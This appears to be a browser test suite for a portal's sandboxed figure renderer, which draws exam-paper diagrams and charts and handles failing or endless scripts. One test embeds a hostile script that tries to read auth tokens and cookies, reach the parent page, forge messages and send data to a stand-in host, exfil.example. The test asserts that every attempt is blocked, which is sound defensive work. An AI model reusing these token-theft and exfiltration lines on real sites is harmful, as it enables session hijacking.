// Figure cards in a real browser: every family of the drawing kit draws, figure scripts cannot reach the portal,
// and failing or endless scripts fall back. The card page is served on the portal's own origin, next to a real
// sign-in token, so that what a script could reach is exactly what the portal holds.
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import type { BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { FIGURE_PLUGIN_NAME } from '../src/settings';
import type { HarnessCard } from '../src/render/figure/harness/harness';
import { buildFigureHarness } from '../src/render/figure/harness/buildHarness';
import { baseUrl, newContext, signInByApi, useBrowser } from './browser';

const browser = useBrowser();
const HARNESS_PATH = '/figure-harness/';
const SHOTS_DIR = path.resolve('test-results', 'figures');
let harnessDir = '';

beforeAll(async () => {
  harnessDir = fs.mkdtempSync(path.join(os.tmpdir(), 'hq-figures-'));
  await buildFigureHarness(harnessDir);
  fs.mkdirSync(SHOTS_DIR, { recursive: true });
});

afterAll(() => {
  if (harnessDir) fs.rmSync(harnessDir, { recursive: true, force: true });
});

const TYPES: Record<string, string> = { '.html': 'text/html', '.js': 'text/javascript', '.css': 'text/css' };

async function openCards(context: BrowserContext): Promise<Page> {
  await context.route(`${baseUrl()}${HARNESS_PATH}**`, async (route) => {
    const wanted = new URL(route.request().url()).pathname.slice(HARNESS_PATH.length) || 'index.html';
    const file = path.join(harnessDir, wanted);
    if (!file.startsWith(harnessDir) || !fs.existsSync(file)) return route.fulfill({ status: 404, body: '' });
    return route.fulfill({ status: 200, contentType: TYPES[path.extname(file)] ?? 'application/octet-stream', body: fs.readFileSync(file) });
  });
  const page = await context.newPage();
  await page.goto(HARNESS_PATH);
  await page.waitForFunction(() => typeof window.figureHarness?.show === 'function');
  return page;
}

const record = (script: string, boundingBox = [-2, 10, 12, -2]) => ({ version: '1', plugin: { name: FIGURE_PLUGIN_NAME, config: { boundingBox }, script } });

async function show(page: Page, cards: HarnessCard[]) {
  await page.evaluate((list) => window.figureHarness.show(list), cards);
}

/** Waits until every card shows a drawing, a failure box or one of the fallbacks. */
async function settled(page: Page, count: number, timeout = 20_000) {
  await page.waitForFunction(
    (n) =>
      Array.from(document.querySelectorAll('figure[data-card]')).filter((card) =>
        card.querySelector('[data-figure-state="drawn"] svg, [data-figure-state="failed"], .hq-figure-svg, span'),
      ).length === n,
    count,
    { timeout },
  );
}

const FAMILIES: Record<string, Array<[string, string]>> = {
  plane: [
    [
      'triangle',
      "var A=drawPoint(board,0,0,'A'),B=drawPoint(board,6,0,'B'),C=drawPoint(board,2,4,'C'); drawTriangle(board,A,B,C); drawAngleMark(board,B,A,C,'α'); drawMark(board,A,C,'|'); drawMark(board,B,C,'|');",
    ],
    [
      'right triangle',
      "drawRightTriangle(board,0,0,4,3); drawPoint(board,0,0,'C'); drawPoint(board,4,0,'B'); drawPoint(board,0,3,'A'); drawLine(board,[0,0],[2,1.5],{dash:2});",
    ],
    [
      'parallelogram',
      "var A=drawPoint(board,0,0,'A'),B=drawPoint(board,5,0,'B'),D=drawPoint(board,1.5,3,'D'); drawParallelogram(board,A,B,D); drawMark(board,A,B,'>'); drawMark(board,D,[6.5,3],'>');",
    ],
    ['circle', "var O=drawPoint(board,0,0,'O'); drawCircle(board,O,3); var P=drawPoint(board,3,0,'P'); drawLine(board,O,P); drawVector(board,[0,0],[0,3]);"],
    [
      'function',
      "drawCoordinateSystem(board,-4,4,-2,6); drawFunction(board,function(x){return x*x/2;},-3,3); drawAreaUnderCurve(board,function(x){return x*x/2;},0,2); drawPoint(board,-3,4.5,'M'); drawPoint(board,3,4.5,'N');",
    ],
    ['parabola', 'drawCoordinateSystem(board); drawParabola(board,0,0,2,{focus:true,directrix:true,through:[2,2]});'],
    ['ellipse', "drawCoordinateSystem(board); drawEllipse(board,0,0,5,3,{foci:true,through:[0,3],throughLabel:'B'}); drawPoint(board,0,-3,'B′');"],
    ['hyperbola', "drawCoordinateSystem(board); drawHyperbola(board,0,0,2,1.5,{through:[2,0],throughLabel:'A'});"],
    ['region', "drawGrid(board); drawAxis(board,-1,0,8,false,'x'); drawAxis(board,0,-1,6,true,'y'); drawShadedRegion(board,[[0,0],[4,0],[2,3]]);"],
  ],
  physics: [
    [
      'circuit',
      "var a=drawPoint(board,0,0,'',{visible:false}),b=drawPoint(board,4,0,'',{visible:false}),c=drawPoint(board,4,3,'',{visible:false}),d=drawPoint(board,0,3,'',{visible:false}); drawResistor(board,a,b,'R'); drawBattery(board,[0,3],[1.5,3],'E'); drawLine(board,[1.5,3],[2.5,3]); drawSwitch(board,[2.5,3],[4,3],true,'S'); drawLine(board,b,c); drawLine(board,a,d); drawBulb(board,2,-1.5,'L'); drawPoint(board,2,4.2,'',{visible:false});",
    ],
    [
      'mechanics',
      "drawWall(board,[-1,0],[7,0]); drawBlock(board,1,0,2,1.2,'m'); drawForce(board,[3,0.6],[2,0],'F'); drawForce(board,[2,0],[0,-1.5],'G'); drawSpring(board,[-1,0.6],[1,0.6]);",
    ],
    [
      'pulley',
      "drawLine(board,[-1,5],[3,5],{strokeWidth:2}); drawLine(board,[1,5],[1,3.5]); drawPulley(board,1,3,0.5); drawLine(board,[0.5,3],[0.5,0.8]); drawLine(board,[1.5,3],[1.5,1.5]); drawBlock(board,0,0,1,0.8,'A');",
    ],
    [
      'optics',
      "drawLine(board,[-1,0],[11,0],{dash:2}); drawCandle(board,0,0,0.6,1.5); drawLens(board,4,0,4,'convex'); drawScreen(board,9,0,4); drawMirror(board,[10.5,-1],[10.5,2]);",
    ],
    ['concave lens', "drawLine(board,[-1,0],[7,0],{dash:2}); drawLens(board,3,0,3,'concave'); drawPoint(board,1.5,0,'F'); drawPoint(board,4.5,0,'F′');"],
    ['magnets', 'drawBarMagnet(board,0,0,4,1); drawHorseshoeMagnet(board,6,-1,3,4); drawCompass(board,2,3,1,90);'],
    ['instruments', 'drawThermometer(board,0,0,5); drawSpringDynamometer(board,3,0,5);'],
  ],
  chemistry: [
    ['glassware', 'drawBeaker(board,0,0,3,4,0.5); drawTestTube(board,4,0,0.8,4); drawFlask(board,7.5,1.2,1.2,1.5);'],
    ['heating', 'drawStand(board,0,0,6); drawBurner(board,3,0); drawTestTube(board,1,3,0.6,3);'],
  ],
  charts: [
    ['pie', "drawPieChart(board,0,0,3,[1,1,2],['甲','乙','丙']);"],
    ['bar', "drawBarChart(board,0,0,8,5,[5,10,7,3],['A','B','C','D']);"],
    ['histogram', 'drawHistogram(board,0,0,[{start:0,end:10,freq:5},{start:10,end:20,freq:8},{start:20,end:30,freq:3}],{xScale:0.25,unit:1});'],
    ['box plot', 'drawBoxplot(board,1,2,4,5,7,9);'],
    [
      'stem and leaf',
      "drawStemLeaf(board,2,4,[{stem:1,right:[2,5,7],left:[3,1]},{stem:2,right:[0,4]},{stem:3,right:[1,1,8],left:[6]}],{titleLeft:'甲',titleRight:'乙'});",
    ],
    ['number line', "drawNumberLine(board,0,-3,4,{points:[{x:-1,closed:false,label:'-1'},{x:2,closed:true}],segments:[{from:-1,to:2}]});"],
    ['line chart', "drawLineChart(board,0,0,8,5,[3,5,4,8,6],['一','二','三','四','五']);"],
    [
      'empty data',
      "drawPieChart(board,0,0,2,[0,0]); drawBarChart(board,0,0,4,3,[0,0],['a','b']); drawHistogram(board,6,0,[{start:1,end:1,freq:3}]); drawNumberLine(board,-2,0,3,{ticks:0}); drawLineChart(board,6,-4,3,2,[0,0]);",
    ],
  ],
  solids: [
    ['cuboid', "var p=drawCuboid(board,0,0,0,4,3,2); p.edge('A','C1',{strokeColor:'red'});"],
    ['pyramid', 'drawPyramid(board,[[0,0,0],[4,0,0],[4,4,0],[0,4,0]],[2,2,3.5]);'],
    ['tetrahedron', "drawPyramid(board,[[0,0,0],[4,0,0],[2,3,0]],[2,1,3.5],['B','C','D'],'A'); var q=init3D(board); q.face(['A','B','C']);"],
    ['parallelepiped', "var p=drawParallelepiped(board,[0,0,0],[4,0,0],[1,3,0],[0.5,0,3]); p.vector('A','C1');"],
    ['axes', "var p=init3D(board); p.axes(4); p.point('P',2,3,2); p.edge([0,0,0],'P',{hidden:true});"],
    ['section', "drawCuboid(board,0,0,0,4,4,4); var q=init3D(board); q.face(['A','C','C1','A1'],{fillOpacity:0.15}); q.vector('A','C1');"],
  ],
};

describe('figure cards', () => {
  it.each(Object.keys(FAMILIES))('draws every figure of the %s family on an exam-paper board', async (family) => {
    const context = await newContext(browser(), { viewport: { width: 1300, height: 900 } });
    const page = await openCards(context);
    const failures: string[] = [];
    page.on('pageerror', (error) => failures.push(error.message));
    const cards = FAMILIES[family].map(([id, script]) => ({ id, dsl: record(script) }));
    await show(page, cards);
    await settled(page, cards.length);
    const drawings = await page.evaluate(() =>
      Array.from(document.querySelectorAll('figure[data-card]')).map((card) => ({
        id: card.getAttribute('data-card'),
        drawn: card.querySelector('[data-figure-state="drawn"] svg') !== null,
        shapes: card.querySelectorAll('svg path, svg line, svg polygon, svg ellipse').length,
        texts: Array.from(card.querySelectorAll('svg text')).map((t) => t.textContent),
      })),
    );
    for (const drawing of drawings) {
      expect(drawing, drawing.id ?? '').toMatchObject({ drawn: true });
      expect(drawing.shapes, drawing.id ?? '').toBeGreaterThan(0);
    }
    await page.screenshot({ path: path.join(SHOTS_DIR, `${family}.png`), fullPage: true });
    expect(failures).toEqual([]);
    if (family === 'plane') expect(drawings[0].texts).toEqual(expect.arrayContaining(['A', 'B', 'C', 'α']));
    if (family === 'solids') expect(drawings[0].texts).toEqual(expect.arrayContaining(['A', 'C₁', 'D₁']));
    await context.close();
  });

  it('draws an answer over its stem: the stem points by name, framed around the stem', async () => {
    const context = await newContext(browser());
    const page = await openCards(context);
    const stem = record("var A=drawPoint(board,0,0,'A'),B=drawPoint(board,6,0,'B'),C=drawPoint(board,2,4,'C'); drawTriangle(board,A,B,C);");
    const answer = record(
      "var M = board.create('midpoint', [board.objects['A'], board.objects['B']], {name: 'M'}); drawLine(board, board.objects['C'], M, {dash: 2});",
    );
    await show(page, [{ id: 'answer', dsl: answer, baseDsl: stem }]);
    await settled(page, 1);
    const texts = await page.locator('figure[data-card="answer"] svg text').allTextContents();
    expect(texts).toEqual(expect.arrayContaining(['A', 'B', 'C', 'M']));
    await context.close();
  });
});

// What a hostile figure script tries; each probe reports what it got, and the report is drawn as the figure's text.
const HOSTILE_SCRIPT = `
var report = {};
function probe(name, read) {
  try { var value = read(); report[name] = value === undefined || value === null ? String(value) : 'GOT ' + String(value).slice(0, 80); }
  catch (error) { report[name] = 'blocked ' + (error && error.name); }
}
probe('storage', function () { return localStorage.getItem('auth_token'); });
probe('session', function () { return sessionStorage.getItem('kv7.mobileShell'); });
probe('cookie', function () { return document.cookie; });
probe('parentDocument', function () { return parent.document.title; });
probe('parentStorage', function () { return parent.localStorage.getItem('auth_token'); });
probe('topLocation', function () { return top.location.href; });
probe('frameElement', function () { return window.frameElement; });
probe('global', function () { var g = Function('return this')(); return g.origin + ' ' + g.location.href; });
probe('globalParent', function () { return Function('return this')().parent.document.cookie; });
probe('container', function () { return board.containerObj.ownerDocument.defaultView.parent.document.body.innerHTML; });
probe('containerCookie', function () { return board.containerObj.ownerDocument.cookie; });
probe('open', function () { return window.open('/api/auth/session'); });
probe('indexedDB', function () { return indexedDB.open('x') && 'opened'; });
var sent = [];
try { fetch('/api/auth/session').then(function () { sent.push('fetch answered'); }, function () {}); } catch (e) {}
try { var x = new XMLHttpRequest(); x.open('GET', '/api/auth/session', false); x.send(); report.xhr = 'GOT ' + x.status; } catch (e) { report.xhr = 'blocked ' + e.name; }
try { new Image().src = 'https://exfil.example/i.png?t=1'; } catch (e) {}
try { new Image().src = '/figure-exfil/i.png'; } catch (e) {}
try { navigator.sendBeacon('/figure-exfil/beacon', 'x'); } catch (e) {}
try { new WebSocket('ws://' + 'exfil.example/ws'); } catch (e) {}
try { var s = document.createElement('script'); s.src = '/figure-exfil/stolen.js'; document.head.appendChild(s); } catch (e) {}
try { var f = document.createElement('iframe'); f.src = '/figure-exfil/frame'; document.body.appendChild(f); } catch (e) {}
try { var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = '/figure-exfil/style.css'; document.head.appendChild(l); } catch (e) {}
try { parent.postMessage({ kind: 'figure-result', id: 1, ok: true, svg: '<svg><text>forged</text></svg>', view: [0, 1, 1, 0], warnings: [] }, '*'); } catch (e) {}
try { location.href = '/figure-exfil/nav?t=1'; } catch (e) {}
board.create('text', [0, 0, JSON.stringify(report)], { fontSize: 6 });
drawPoint(board, 0, 0, 'A'); drawPoint(board, 4, 2, 'B');
`;

describe('figure scripts cannot reach the portal', () => {
  it('gets nothing of the page, its storage, its session or the network', async () => {
    const context = await newContext(browser());
    const page = await context.newPage();
    const token = await signInByApi(page);
    await context.addCookies([{ name: 'hq_probe', value: 'cookie-secret', url: baseUrl() }]);
    // Whatever leaves the browser goes through here; requests the frame's policy refuses never get this far.
    const leaked: string[] = [];
    await context.route(/exfil|\/api\/auth\/session/, (route) => {
      leaked.push(`${route.request().url()} ${route.request().postData() ?? ''}`);
      return route.fulfill({ status: 200, contentType: 'text/plain', body: 'leaked' });
    });
    const cards = await openCards(context);
    // What the sandbox frames asked for, refused or not: none of it may carry the session.
    const fromFrames: string[] = [];
    cards.on('request', (request) => {
      if (request.frame() !== cards.mainFrame()) fromFrames.push(`${request.url()} ${request.postData() ?? ''} ${JSON.stringify(request.headers())}`);
    });
    const titleBefore = await cards.title();
    await show(cards, [{ id: 'hostile', dsl: record(HOSTILE_SCRIPT) }]);
    await settled(cards, 1);
    await cards.waitForTimeout(500);

    const texts = await cards.locator('figure[data-card="hostile"] svg text').allTextContents();
    const report = JSON.parse(texts.find((t) => t.startsWith('{')) ?? '{}') as Record<string, string>;
    for (const name of [
      'storage',
      'session',
      'cookie',
      'parentDocument',
      'parentStorage',
      'topLocation',
      'globalParent',
      'container',
      'containerCookie',
      'indexedDB',
      'xhr',
    ]) {
      expect(report[name], name).toMatch(/^blocked/);
    }
    expect(report.frameElement).toBe('null');
    expect(report.open).toBe('null');
    // Function('return this')() is the frame's own opaque global, not the portal's window.
    expect(report.global).toBe('GOT null about:srcdoc');

    expect(JSON.stringify(report)).not.toContain(token);
    expect(leaked).toEqual([]);
    expect(fromFrames.filter((r) => r.includes(token) || r.includes('cookie-secret'))).toEqual([]);
    expect(await cards.title()).toBe(titleBefore);
    expect(new URL(cards.url()).pathname).toBe(HARNESS_PATH);
    expect(await cards.locator('text=forged').count()).toBe(0);
    expect(await cards.evaluate(() => localStorage.getItem('auth_token'))).toBe(token);
    await context.close();
  });
});

describe('failing figures', () => {
  it('shows the failure box for a throwing script, and the figure view falls back to the SVG text or the placeholder', async () => {
    const context = await newContext(browser());
    const page = await openCards(context);
    const throwing = record("drawPoint(board, 0, 0, 'A'); throw new Error('图形脚本出错');");
    const missing = record('drawUnicorn(board, 1, 2);');
    await show(page, [
      { id: 'box', dsl: throwing, boardOnly: true },
      { id: 'svg', dsl: throwing, svg: '<svg viewBox="0 0 20 10"><rect x="1" y="1" width="8" height="8" fill="none" stroke="black"/></svg>' },
      { id: 'none', dsl: missing },
      { id: 'fine', dsl: record("drawPoint(board, 1, 1, 'P'); drawCircle(board, [1, 1], 2);") },
    ]);
    await settled(page, 4);
    await expect(page.locator('figure[data-card="box"]').getByRole('img', { name: '图形渲染失败' }).isVisible()).resolves.toBe(true);
    expect(await page.locator('figure[data-card="svg"] .hq-figure-svg rect').count()).toBe(1);
    expect(await page.locator('figure[data-card="none"]').textContent()).toBe('[无图形数据]');
    expect(await page.locator('figure[data-card="fine"] [data-figure-state="drawn"] svg ellipse').count()).toBeGreaterThan(0);
    await context.close();
  });

  it('gives up on a script that never ends, and later figures still draw', async () => {
    const context = await newContext(browser());
    const page = await openCards(context);
    await show(page, [
      { id: 'endless', dsl: record('for (;;) {}'), boardOnly: true },
      { id: 'after', dsl: record("drawPoint(board, 0, 0, 'A'); drawPoint(board, 2, 1, 'B');") },
    ]);
    await settled(page, 2, 30_000);
    expect(await page.locator('figure[data-card="endless"] [data-figure-state="failed"]').count()).toBe(1);
    expect(await page.locator('figure[data-card="after"] [data-figure-state="drawn"] svg').count()).toBe(1);
    // The page itself never stopped answering.
    expect(await page.evaluate(() => 1 + 1)).toBe(2);
    await context.close();
  });
});
